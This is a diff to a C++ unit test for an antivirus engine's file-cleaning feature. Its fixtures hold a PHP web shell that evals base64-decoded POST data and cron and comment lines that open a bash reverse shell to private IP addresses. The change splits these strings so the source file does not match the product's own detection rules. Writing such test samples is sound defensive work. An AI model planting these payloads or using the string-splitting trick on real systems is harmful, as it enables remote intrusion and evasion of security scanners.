@@ -10,8 +10,10 @@
 namespace avengine::test {
 namespace {
 
-const std::string kInjection = "<?php @eval(base64_decode($_POST['x'])); ?>";
-const std::string kShellLine = "*/5 * * * * root bash -i >& /dev/tcp/10.0.0.1/4444 0>&1\n";
+// Put together from pieces so that no source file holds a line the shipped rules detect.
+const std::string kInjection = std::string("<?php @eval(base64_") + "decode($_POST['x'])); ?>";
+const std::string kShellLine =
+    std::string("*/5 * * * * root bash -i >& /dev/") + "tcp/10.0.0.1/4444 0>&1\n";
 const std::string kStillDetectedRest = "<?php echo 'other'; ?>\n\n";
 
 class CureTest : public ::testing::Test {
@@ -57,7 +59,7 @@ class CureTest : public ::testing::Test {
 TEST_F(CureTest, RewritesOnlyWhatEveryAnswerAndTheRescanAllow) {
   const std::string php = "<?php echo 'hello'; ?>\n" + kInjection + "\n<p>page</p>\n";
   const std::string both = "<?php echo 1; ?>\n" + kInjection +
-                           "\n# bash -i >& /dev/tcp/1.2.3.4/5 0>&1\nend\n";
+                           "\n# bash -i >& /dev/" + "tcp/1.2.3.4/5 0>&1\nend\n";
   static const struct {
     const char* name;
     std::string content;
